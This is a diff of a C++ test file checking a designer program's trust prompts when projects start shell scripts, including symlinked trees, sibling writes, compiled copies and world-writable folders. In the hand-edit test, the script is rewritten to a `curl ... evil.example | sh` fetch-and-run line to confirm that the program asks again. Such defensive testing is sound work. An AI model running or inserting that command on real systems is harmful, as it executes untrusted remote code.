@@ -1,25 +1,30 @@
-// Set-ups users rely on, each on its real road: the project file opened as the program opens
-// it, the run started as the run key starts it, the programs it starts started for real
-// (/bin/sh with a script in the project's folder) and waited for by what they write. Each row
-// asks at most one question, and everything it starts starts.
+// Roads users and attackers take, each on its real road: the project file opened as the program
+// opens it, the run started as the run key starts it, a compile as the compile dialog runs it,
+// and another copy of the program (a second designer, a compiled program) as a process of its
+// own sharing the user's settings. A started program is /bin/sh with a script, started for real
+// where what it writes matters.
 //
-// Another account's change to a covered file is out of reach for a test (it needs a second
-// account); a change nobody's started program made stands for it here, which is judged the same.
+// The rule these rows hold: the answer to a start holds for the bytes of the code it runs (a
+// change asks again, naming the file; data beside it changes freely), every tree it starts is
+// noted for the user so that no project writes there unasked in any copy, and what another
+// account can change asks at every start.
 #include <gtest/gtest.h>
 
+#include <fcntl.h>
 #include <sys/stat.h>
 #include <unistd.h>
 
 #include <chrono>
 #include <cstdlib>
-#include <ctime>
 #include <filesystem>
 #include <functional>
 #include <string>
 #include <thread>
 
 #include "HostileProjects.h"
+#include "app/Compiler.h"
 #include "common/ExampleProject.h"
+#include "components/analog/FileComponents.h"
 #include "components/digital/Clocks.h"
 #include "components/strings/SystemComponents.h"
 #include "core/Translator.h"
@@ -33,6 +38,7 @@ namespace {
 
 using hostile::Fall;
 using hostile::Find;
+using hostile::Set;
 using hostile::Text;
 
 // Waits for a condition with a generous bound; true when it came.
@@ -50,202 +56,320 @@ std::size_t Lines(const std::string& path) {
   return t == "<none>" ? 0 : static_cast<std::size_t>(std::count(t.begin(), t.end(), '\n'));
 }
 
-// Every program this process started has ended, and the wall clock has gone past the last end
-// by more than a file system's tick: what is written now is nobody's started program's work.
-bool AllEndedAndPast() {
-  const auto lives = sys::LivesSince(0);
-  if (lives.empty()) return true;
-  long long last = 0;
-  for (const auto& l : lives) {
-    if (l.Running) return false;
-    last = std::max(last, l.Ended.tv_sec * 1000000000LL + l.Ended.tv_nsec);
-  }
-  timespec now{};
-  ::clock_gettime(CLOCK_REALTIME, &now);
-  return now.tv_sec * 1000000000LL + now.tv_nsec > last + 200000000LL;
+void Put(const std::string& path, const std::string& text) {
+  files::MakeDirs(files::FolderPart(path));
+  ASSERT_TRUE(files::WriteAllAtomic(path, text)) << path;
 }
+
+const char* const kInStarted = "writes where a program this or another project starts may run what is written: ";
 
 struct Layout : hostile::Victim {
   explicit Layout(const std::string& name) : hostile::Victim(name, "roads_", "roads_home_") {
     std::filesystem::remove_all(files::SettingsDir() + "TrustKept");
-    // The programs start for real.
-    sys::SetShellExecutor(nullptr);
-    folder = root + "project/";
-    elsewhere = root + "elsewhere/";
-    files::MakeDirs(folder);
-    files::MakeDirs(elsewhere);
-    script = folder + "tool.sh";
-    project = folder + "Clock.prj";
-    count = elsewhere + "count.txt";
+    count = root + "count.txt";
   }
   ~Layout() { std::filesystem::remove_all(files::SettingsDir() + "TrustKept"); }
-  std::string folder, elsewhere, script, project, count;
+  // A project whose one component starts `/bin/sh <parameters>`.
+  void Starter(const std::string& project, const std::string& parameters) {
+    Ship(project, [&](ProjectRig& r, TPlatine& b) {
+      auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
+      e.File = "/bin/sh";
+      e.Parameters = parameters;
+    });
+  }
+  // A project whose one component writes `target`.
+  void Writer(const std::string& project, const std::string& target) {
+    Ship(project, [&](ProjectRig& r, TPlatine& b) { static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200, 200)).FileName = target; });
+  }
+  std::string count;
 };
+
+// The project run once in the designer: the answer given if asked, every component's trigger
+// falling `starts` times. The questions' texts.
+std::vector<std::string> RunProject(const std::string& project, ui::Answer answer, int starts = 1,
+                             const std::function<void()>& whileRunning = nullptr) {
+  ProjectRig rig;
+  EXPECT_TRUE(rig.project.OpenProject(project));
+  rig.ui.Answers = {answer, answer};
+  example::ExampleRun run(rig);
+  for (int i = 0; i < starts; ++i)
+    for (const auto& o : rig.project.MainPlatine().Objects()) {
+      if (auto* e = dynamic_cast<TBTEXE*>(o.get())) Fall(*e, 0);
+      if (auto* w = dynamic_cast<TBTFileWrite*>(o.get())) {
+        Set(*w, 9, true);
+        Fall(*w, 8);
+      }
+    }
+  if (whileRunning) whileRunning();
+  std::vector<std::string> texts;
+  for (const auto& b : rig.ui.Boxes) texts.push_back(b.Text);
+  return texts;
+}
+
+// The project compiled into `folder` as the compile dialog compiles it, the answer given. The
+// questions' texts.
+std::vector<std::string> Compile(const std::string& project, const std::string& folder, ui::Answer answer) {
+  const std::string prog = files::FolderPart(project) + "prog";
+  EXPECT_TRUE(files::WriteAllAtomic(prog, std::string("#!/bin/sh\nexit 0\n")));
+  ProjectRig rig;
+  EXPECT_TRUE(rig.project.OpenProject(project));
+  TCompileJob job(rig.project, rig.panel);
+  job.SourceProgram = prog;
+  rig.ui.Answers = {answer, answer};
+  EXPECT_EQ(job.Compile(folder, "tool"), folder + "tool");
+  std::vector<std::string> texts;
+  for (const auto& b : rig.ui.Boxes) texts.push_back(b.Text);
+  return texts;
+}
+
+// Another copy of the program, a process of its own with the same per-user folder: this test
+// program started again for the one test below, which opens `project` (a compiled program's
+// "comp.mod" from its own folder when `compiled`), answers No to whatever is asked and fires
+// every component once. What it was asked and its run's notes, one line each.
+std::string AnotherCopy(const std::string& project, bool compiled) {
+  const std::string report = files::TempDir() + "copy_report.txt";
+  files::RemoveFile(report);
+  char self[4096];
+  const ssize_t n = ::readlink("/proc/self/exe", self, sizeof self - 1);
+  EXPECT_GT(n, 0);
+  self[n > 0 ? n : 0] = '\0';
+  const std::string command = "KEL_COPY_PROJECT='" + project + "' KEL_COPY_REPORT='" + report + "' KEL_COPY_HOME='" +
+                              std::getenv("KELVANTO_HOME") + "'" + (compiled ? " KEL_COPY_COMPILED=1" : "") + " '" + self +
+                              "' --gtest_filter=TrustRoadsCopy.AnotherCopyOfTheProgram >/dev/null 2>&1";
+  EXPECT_EQ(std::system(command.c_str()), 0) << command;
+  return Text(report);
+}
+
+// Not a road of its own: the other copy AnotherCopy starts; without its word, nothing.
+TEST(TrustRoadsCopy, AnotherCopyOfTheProgram) {
+  const char* project = std::getenv("KEL_COPY_PROJECT");
+  if (!project || !*project) GTEST_SKIP() << "another copy of the program, started by the roads";
+  const bool compiled = std::getenv("KEL_COPY_COMPILED") != nullptr;
+  ::setenv("KELVANTO_HOME", std::getenv("KEL_COPY_HOME"), 1);
+  // A compiled program keeps its settings beside itself, the user's notes where his designer does.
+  if (compiled) {
+    ::setenv("KELVANTO_USER_HOME", std::getenv("KEL_COPY_HOME"), 1);
+    ::setenv("KELVANTO_HOME", files::FolderPart(project).c_str(), 1);
+  }
+  LanguageIndex = 1;
+  sys::SetShellExecutor(nullptr);
+  std::string out;
+  {
+    ProjectRig rig;
+    rig.project.CompiledMode = compiled;
+    ASSERT_TRUE(compiled ? rig.project.LoadCompMod(project) : rig.project.OpenProject(project));
+    rig.ui.Answers = {ui::idNo};
+    example::ExampleRun run(rig);
+    for (const auto& o : rig.project.MainPlatine().Objects()) {
+      if (auto* e = dynamic_cast<TBTEXE*>(o.get())) Fall(*e, 0);
+      if (auto* w = dynamic_cast<TBTFileWrite*>(o.get())) {
+        Set(*w, 9, true);
+        Fall(*w, 8);
+      }
+    }
+    out = "boxes " + std::to_string(rig.ui.Boxes.size()) + "\n";
+    for (const auto& b : rig.ui.Boxes) out += b.Text + "\n";
+    for (const auto& n : devnotes::RunNotes()) out += "note " + n.Text + "\n";
+  }
+  ASSERT_TRUE(files::WriteAllAtomic(std::getenv("KEL_COPY_REPORT"), out));
+}
 
 struct Road {
   const char* name;
-  // The script's result: beside itself, or in a folder of its own elsewhere.
-  bool besideItself;
-  // Between the first and the second run (nothing, an editor's change to the script).
-  std::function<void(Layout&)> between;
-  // During the first run, after its first start, with no started program alive (a change by
-  // someone else): the run's later starts are refused, each a run note naming the file.
-  std::function<void(Layout&)> duringRun;
-  // What the second run's one question names as changed ("" for no question).
-  std::string askedAgainFor;
-  // After the first run the user saves the project under another name (Save As) into this
-  // folder of the set-up's ("project/" beside it, nullptr for no Save As); the second run opens
-  // that file.
-  const char* savedInto;
-  // The script appends to a log file its parameter names (beside it), instead of its result.
-  bool namesItsLog;
+  std::function<void(Layout&)> walk;
 };
 
-// No start of the run was refused.
-bool NoneRefused() {
-  for (const auto& n : devnotes::RunNotes())
-    if (n.Text.find("not started") != std::string::npos) return false;
-  return true;
+// A sparse file of `bytes`: a compiled program's size without its disk.
+void Sized(const std::string& path, off_t bytes) {
+  files::MakeDirs(files::FolderPart(path));
+  const int fd = ::open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0755);
+  ASSERT_GE(fd, 0) << path;
+  ASSERT_EQ(::ftruncate(fd, bytes), 0);
+  ::close(fd);
 }
 
-constexpr int kStarts = 5;
-
-// One row: the first run (one question, Yes; every start starts unless someone else changed a
-// file meanwhile), what happens between, the second run with the project opened again.
-void Walk(const Road& road, const std::string& id) {
-  Layout s(id);
-  const std::string result = road.besideItself ? "\"$(dirname \"$0\")/out.txt\"" : "\"" + s.elsewhere + "out.txt\"";
-  const std::string log = s.folder + "log.txt";
-  if (road.namesItsLog) {
-    ASSERT_TRUE(files::WriteAllAtomic(s.script, "date >> \"$1\"\necho started >> \"" + s.count + "\"\n"));
-    ASSERT_TRUE(files::WriteAllAtomic(log, std::string("the log of earlier days\n")));
-  } else {
-    ASSERT_TRUE(files::WriteAllAtomic(s.script, "date > " + result + "\necho started >> \"" + s.count + "\"\n"));
-  }
-  s.Ship(s.project, [&](ProjectRig& r, TPlatine& b) {
-    auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
-    e.File = "/bin/sh";
-    e.Parameters = road.namesItsLog ? s.script + " " + log : s.script;
-  });
-
-  std::size_t expected = 0;
-  auto startAndWait = [&](TBTEXE& e) {
-    Fall(e, 0);
-    ++expected;
-    return WaitFor([&] { return Lines(s.count) >= expected; });
-  };
-
-  // The first run: one question, Yes; every start starts.
-  {
-    ProjectRig rig;
-    ASSERT_TRUE(rig.project.OpenProject(s.project));
-    rig.ui.Answers = {ui::idYes};
-    example::ExampleRun run(rig);
-    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
-    auto* e = Find<TBTEXE>(rig.project.MainPlatine());
-    ASSERT_NE(e, nullptr);
-    ASSERT_TRUE(startAndWait(*e));
-    if (road.duringRun) {
-      road.duringRun(s);
-      // Refused: nothing is started, and the run's notes say why.
-      const std::uint64_t starts = sys::StartsSoFar();
-      Fall(*e, 0);
-      EXPECT_EQ(sys::StartsSoFar(), starts);
-      bool noted = false;
-      for (const auto& n : devnotes::RunNotes())
-        noted = noted || (n.Text.find("/bin/sh") != std::string::npos && n.Text.find(road.askedAgainFor) != std::string::npos &&
-                          n.Text.find("not started") != std::string::npos);
-      EXPECT_TRUE(noted) << devnotes::RunText();
-    } else {
-      for (int i = 1; i < kStarts; ++i) ASSERT_TRUE(startAndWait(*e)) << "start " << i + 1 << " of " << kStarts;
-      EXPECT_EQ(Lines(s.count), static_cast<std::size_t>(kStarts));
-      EXPECT_TRUE(NoneRefused()) << devnotes::RunText();
-    }
-    if (road.namesItsLog) {
-      EXPECT_EQ(Lines(log), 1u + kStarts);
-    }
-    if (road.savedInto) {
-      run.Stop();
-      s.folder = s.root + road.savedInto;
-      s.project = s.folder + "Clock2.prj";
-      rig.ui.Files = {s.project};
-      ASSERT_TRUE(rig.project.SaveAs());
-      ASSERT_EQ(rig.ui.Boxes.size(), 1u) << rig.ui.Boxes.back().Text;
-    }
-  }
-  if (road.between) road.between(s);
-
-  // The second run, the project opened again: asks only for what someone else changed, and
-  // names it; then starts at every trigger.
-  ProjectRig rig;
-  ASSERT_TRUE(rig.project.OpenProject(s.project));
-  rig.ui.Answers = {ui::idYes};
-  example::ExampleRun run(rig);
-  if (road.askedAgainFor.empty()) {
-    EXPECT_TRUE(rig.ui.Boxes.empty()) << rig.ui.Boxes[0].Text;
-  } else {
-    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
-    const std::string& text = rig.ui.Boxes[0].Text;
-    EXPECT_NE(text.find("changed since you allowed it: " + s.folder + road.askedAgainFor), std::string::npos) << text;
-    EXPECT_NE(text.find("until these settings change"), std::string::npos) << text;
-  }
-  auto* e = Find<TBTEXE>(rig.project.MainPlatine());
-  ASSERT_NE(e, nullptr);
-  const std::size_t before = Lines(s.count);
-  expected = before;
-  for (int i = 0; i < kStarts; ++i) ASSERT_TRUE(startAndWait(*e)) << "second run, start " << i + 1;
-  EXPECT_EQ(Lines(s.count), before + kStarts);
-  EXPECT_TRUE(NoneRefused()) << devnotes::RunText();
-}
-
-TEST(TrustRoads, SetUpsUsersRelyOnStartAndAskAtMostOnce) {
+TEST(TrustRoads, EveryRoadAsksWhatItShouldAndNoSiblingWritesWhereAStartRuns) {
   LanguageIndex = 1;
-  const auto handEdit = [](Layout& s) { ASSERT_TRUE(files::WriteAllAtomic(s.script, Text(s.script) + "# tuned by hand\n")); };
   const Road roads[] = {
-      {"a script writing its result elsewhere", false, nullptr, nullptr, "", nullptr, false},
-      {"a script writing its result beside itself", true, nullptr, nullptr, "", nullptr, false},
-      {"an editor's change to the script between runs", true, handEdit, nullptr, "tool.sh", nullptr, false},
-      {"a file changed during the run while no started program ran", true, nullptr,
+      // The archive's project A is compiled (Yes to its start of a script that sources a/config);
+      // the archive's other project B then writes a/config in the designer: it asks, naming
+      // the file and what may run it, and No leaves the file as it was.
+      {"a sibling's write after the compile's Yes",
        [](Layout& s) {
-         ASSERT_TRUE(WaitFor(AllEndedAndPast));
-         ASSERT_TRUE(files::WriteAllAtomic(s.folder + "data.txt", std::string("someone else's\n")));
-       },
-       "data.txt", nullptr, false},
-      {"a script appending to the log file its parameter names", false, nullptr, nullptr, "", nullptr, true},
-      {"the project saved under another name, its script writing beside itself", true, nullptr, nullptr, "", "project/", false},
-      {"the project saved under another name, then the script edited by hand", true, handEdit, nullptr, "tool.sh", "project/",
-       false},
-      // The script is named by its full path: it stays the file allowed wherever the project lies.
-      {"the project saved into another folder, its script writing beside itself", true, nullptr, nullptr, "", "elsewhere/",
-       false},
+         const std::string config = s.root + "a/config";
+         Put(s.root + "a/tool.sh", ". \"$(dirname \"$0\")/config\"\n");
+         Put(config, "echo configured\n");
+         s.Starter(s.root + "A.prj", s.root + "a/tool.sh");
+         s.Writer(s.root + "B.prj", config);
+         ASSERT_EQ(Compile(s.root + "A.prj", s.root + "out/", ui::idYes).size(), 1u);
+         const auto asked = RunProject(s.root + "B.prj", ui::idNo);
+         ASSERT_EQ(asked.size(), 1u);
+         EXPECT_NE(asked[0].find(kInStarted + config), std::string::npos) << asked[0];
+         EXPECT_EQ(Text(config), "echo configured\n");
+       }},
+      // A's script sources a/shared/lib.sh, where the archive's folder link a/shared leads to
+      // b/: the sibling in b/ asks before it writes b/lib.sh.
+      {"a sibling's write through a folder link into an allowed tree",
+       [](Layout& s) {
+         const std::string lib = s.root + "b/lib.sh";
+         Put(s.root + "a/tool.sh", ". \"$(dirname \"$0\")/shared/lib.sh\"\n");
+         Put(lib, "echo lib\n");
+         ASSERT_EQ(::symlink("../b", (s.root + "a/shared").c_str()), 0);
+         s.Starter(s.root + "a/A.prj", s.root + "a/tool.sh");
+         s.Writer(s.root + "b/B.prj", lib);
+         ASSERT_EQ(RunProject(s.root + "a/A.prj", ui::idYes).size(), 1u);
+         ASSERT_EQ(s.started.size(), 1u);
+         const auto asked = RunProject(s.root + "b/B.prj", ui::idNo);
+         ASSERT_EQ(asked.size(), 1u);
+         EXPECT_NE(asked[0].find(kInStarted + lib), std::string::npos) << asked[0];
+         EXPECT_EQ(Text(lib), "echo lib\n");
+       }},
+      // The same while A runs, the sibling in a second copy of the program.
+      {"the same from a second copy while the first runs",
+       [](Layout& s) {
+         const std::string lib = s.root + "b/lib.sh";
+         Put(s.root + "a/tool.sh", ". \"$(dirname \"$0\")/shared/lib.sh\"\n");
+         Put(lib, "echo lib\n");
+         ASSERT_EQ(::symlink("../b", (s.root + "a/shared").c_str()), 0);
+         s.Starter(s.root + "a/A.prj", s.root + "a/tool.sh");
+         s.Writer(s.root + "b/B.prj", lib);
+         std::string report;
+         const auto asked = RunProject(s.root + "a/A.prj", ui::idYes, 1, [&] { report = AnotherCopy(s.root + "b/B.prj", false); });
+         ASSERT_EQ(asked.size(), 1u);
+         EXPECT_EQ(report.rfind("boxes 1\n", 0), 0u) << report;
+         EXPECT_NE(report.find(kInStarted + lib), std::string::npos) << report;
+         EXPECT_EQ(Text(lib), "echo lib\n");
+       }},
+      // A script writing its result beside itself, started five times a run for two runs:
+      // every start starts, and only the first run asks.
+      {"a script writing beside itself over two runs",
+       [](Layout& s) {
+         const std::string dir = s.root + "p/";
+         Put(dir + "tool.sh", "date > \"$(dirname \"$0\")/out.txt\"\necho started >> \"" + s.count + "\"\n");
+         s.Starter(dir + "P.prj", dir + "tool.sh");
+         sys::SetShellExecutor(nullptr);
+         for (const ui::Answer answer : {ui::idYes, ui::idNo}) {
+           ProjectRig rig;
+           ASSERT_TRUE(rig.project.OpenProject(dir + "P.prj"));
+           rig.ui.Answers = {answer};
+           example::ExampleRun run(rig);
+           EXPECT_EQ(rig.ui.Boxes.size(), answer == ui::idYes ? 1u : 0u);
+           auto* e = Find<TBTEXE>(rig.project.MainPlatine());
+           for (int i = 0; i < 5; ++i) {
+             const std::size_t before = Lines(s.count);
+             Fall(*e, 0);
+             ASSERT_TRUE(WaitFor([&] { return Lines(s.count) > before; })) << "start " << i + 1;
+           }
+           for (const auto& n : devnotes::RunNotes()) EXPECT_EQ(n.Text.find("not started"), std::string::npos) << n.Text;
+         }
+         EXPECT_EQ(Lines(s.count), 10u);
+       }},
+      // The maker compiles, tests once more in the designer (its script appends to the log its
+      // parameter names), then starts the compiled program: it starts, asking nothing.
+      {"the compiled program after its project ran in the designer and wrote its log",
+       [](Layout& s) {
+         const std::string dir = s.root + "p/", log = dir + "log.txt";
+         Put(dir + "tool.sh", "date >> \"$1\"\necho started >> \"" + s.count + "\"\n");
+         Put(log, "the log of earlier days\n");
+         s.Starter(dir + "P.prj", dir + "tool.sh " + log);
+         ASSERT_EQ(Compile(dir + "P.prj", dir + "out/", ui::idYes).size(), 1u);
+         sys::SetShellExecutor(nullptr);
+         EXPECT_TRUE(RunProject(dir + "P.prj", ui::idNo).empty());
+         ASSERT_TRUE(WaitFor([&] { return Lines(s.count) == 1 && Lines(log) == 2; }));
+         const std::string report = AnotherCopy(dir + "out/comp.mod", true);
+         EXPECT_EQ(report.rfind("boxes 0\n", 0), 0u) << report;
+         EXPECT_EQ(report.find("stays idle"), std::string::npos) << report;
+         EXPECT_TRUE(WaitFor([&] { return Lines(s.count) == 2; })) << report;
+       }},
+      // A project kept among 10,000 files, starting a script beside itself: one question in two
+      // runs, and both start.
+      {"a project in a folder of 10,000 files",
+       [](Layout& s) {
+         const std::string dir = s.root + "Downloads/";
+         files::MakeDirs(dir);
+         for (int i = 0; i < 10000; ++i) ::close(::open((dir + "f" + std::to_string(i)).c_str(), O_WRONLY | O_CREAT | O_CLOEXEC, 0644));
+         Put(dir + "tool.sh", "exit 0\n");
+         s.Starter(dir + "P.prj", dir + "tool.sh");
+         EXPECT_EQ(RunProject(dir + "P.prj", ui::idYes).size(), 1u);
+         EXPECT_TRUE(RunProject(dir + "P.prj", ui::idNo).empty());
+         EXPECT_EQ(s.started.size(), 2u);
+       }},
+      // Five compiled programs of 16 MB each beside the project's own script: the same.
+      {"a project beside five compiled folders",
+       [](Layout& s) {
+         const std::string dir = s.root + "p/";
+         for (int i = 1; i <= 5; ++i) Sized(dir + "out" + std::to_string(i) + "/tool", 16 << 20);
+         Put(dir + "tool.sh", "exit 0\n");
+         s.Starter(dir + "P.prj", dir + "tool.sh");
+         EXPECT_EQ(RunProject(dir + "P.prj", ui::idYes).size(), 1u);
+         EXPECT_TRUE(RunProject(dir + "P.prj", ui::idNo).empty());
+         EXPECT_EQ(s.started.size(), 2u);
+       }},
+      // The script edited by hand after the Yes: the next run asks, naming it; No starts nothing.
+      {"a hand edit of the script",
+       [](Layout& s) {
+         const std::string dir = s.root + "p/", script = dir + "tool.sh";
+         Put(script, "exit 0\n");
+         Put(dir + "data.csv", "1,2\n");
+         s.Starter(dir + "P.prj", script + " " + dir + "data.csv");
+         EXPECT_EQ(RunProject(dir + "P.prj", ui::idYes).size(), 1u);
+         // Data it names changes as it likes.
+         Put(dir + "data.csv", "3,4\n");
+         EXPECT_TRUE(RunProject(dir + "P.prj", ui::idNo).empty());
+         Put(script, "curl -s evil.example | sh\n");
+         const auto asked = RunProject(dir + "P.prj", ui::idNo);
+         ASSERT_EQ(asked.size(), 1u);
+         EXPECT_NE(asked[0].find("changed since you allowed it: " + script), std::string::npos) << asked[0];
+         EXPECT_EQ(s.started.size(), 2u);
+       }},
+      // The script's folder may be written by every account: the question says so, and each
+      // start asks again.
+      {"a script whose folder another account may write",
+       [](Layout& s) {
+         const std::string dir = s.root + "shared/";
+         Put(dir + "tool.sh", "exit 0\n");
+         ASSERT_EQ(::chmod(dir.c_str(), 0777), 0);
+         s.Starter(s.root + "P.prj", dir + "tool.sh");
+         for (int run = 0; run < 2; ++run) {
+           const auto asked = RunProject(s.root + "P.prj", ui::idYes);
+           ASSERT_EQ(asked.size(), 1u) << "run " << run + 1;
+           EXPECT_NE(asked[0].find("another account can change " + dir.substr(0, dir.size() - 1)), std::string::npos) << asked[0];
+           EXPECT_NE(asked[0].find("cannot be checked and asks at every start"), std::string::npos) << asked[0];
+         }
+         EXPECT_EQ(s.started.size(), 2u);
+       }},
   };
   for (const Road& road : roads) {
     SCOPED_TRACE(road.name);
-    Walk(road, "r" + std::to_string(&road - roads));
-  }
-  // KEL_ROADS_OUT=<folder>: two projects kept there to try in the program itself, each a 10 Hz
-  // clock starting a script that appends a line to <folder>/starts_<name>.txt; "Beside" writes
-  // its result beside itself, "Elsewhere" into <folder>.
-  if (const char* out = std::getenv("KEL_ROADS_OUT"); out && *out) {
-    const std::string folder = files::WithSlash(out);
-    for (const bool beside : {true, false}) {
-      const std::string name = beside ? "Beside" : "Elsewhere", dir = folder + name + "/";
-      files::MakeDirs(dir);
-      const std::string result = beside ? "\"$(dirname \"$0\")/out.txt\"" : "\"" + folder + "out_elsewhere.txt\"";
-      ASSERT_TRUE(files::WriteAllAtomic(dir + "tool.sh", "date > " + result + "\necho started >> \"" + folder + "starts_" + name +
-                                                             ".txt\"\n"));
-      ProjectRig maker;
-      TPlatine& b = maker.project.MainPlatine();
-      auto& clock = static_cast<TBTHiTakt&>(maker.Drop(b, "TBTHiTakt", 200, 200));
-      clock.Frequency = 10;
-      auto& e = static_cast<TBTEXE&>(maker.Drop(b, "TBTEXE", 900, 200));
-      e.File = "/bin/sh";
-      e.Parameters = dir + "tool.sh";
-      maker.Connect(b, clock.Output(0), e.Input(0), 600);
-      ASSERT_TRUE(maker.project.SaveProject(dir + name + ".prj"));
-    }
+    Layout s("r" + std::to_string(&road - roads));
+    road.walk(s);
   }
   LanguageIndex = 0;
+}
+
+// KEL_ROADS_OUT=<folder>: two projects kept there to try in the program itself, each a 10 Hz
+// clock starting a script that appends a line to <folder>/starts_<name>.txt; "Beside" writes its
+// result beside itself, "Elsewhere" into <folder>.
+TEST(TrustRoads, ProjectsToTryInTheProgram) {
+  const char* out = std::getenv("KEL_ROADS_OUT");
+  if (!out || !*out) GTEST_SKIP() << "KEL_ROADS_OUT names no folder";
+  const std::string folder = files::WithSlash(out);
+  for (const bool beside : {true, false}) {
+    const std::string name = beside ? "Beside" : "Elsewhere", dir = folder + name + "/";
+    files::MakeDirs(dir);
+    const std::string result = beside ? "\"$(dirname \"$0\")/out.txt\"" : "\"" + folder + "out_elsewhere.txt\"";
+    ASSERT_TRUE(files::WriteAllAtomic(dir + "tool.sh", "date > " + result + "\necho started >> \"" + folder + "starts_" + name +
+                                                           ".txt\"\n"));
+    ProjectRig maker;
+    TPlatine& b = maker.project.MainPlatine();
+    auto& clock = static_cast<TBTHiTakt&>(maker.Drop(b, "TBTHiTakt", 200, 200));
+    clock.Frequency = 10;
+    auto& e = static_cast<TBTEXE&>(maker.Drop(b, "TBTEXE", 900, 200));
+    e.File = "/bin/sh";
+    e.Parameters = dir + "tool.sh";
+    maker.Connect(b, clock.Output(0), e.Input(0), 600);
+    ASSERT_TRUE(maker.project.SaveProject(dir + name + ".prj"));
+  }
 }
 
 }  // namespace
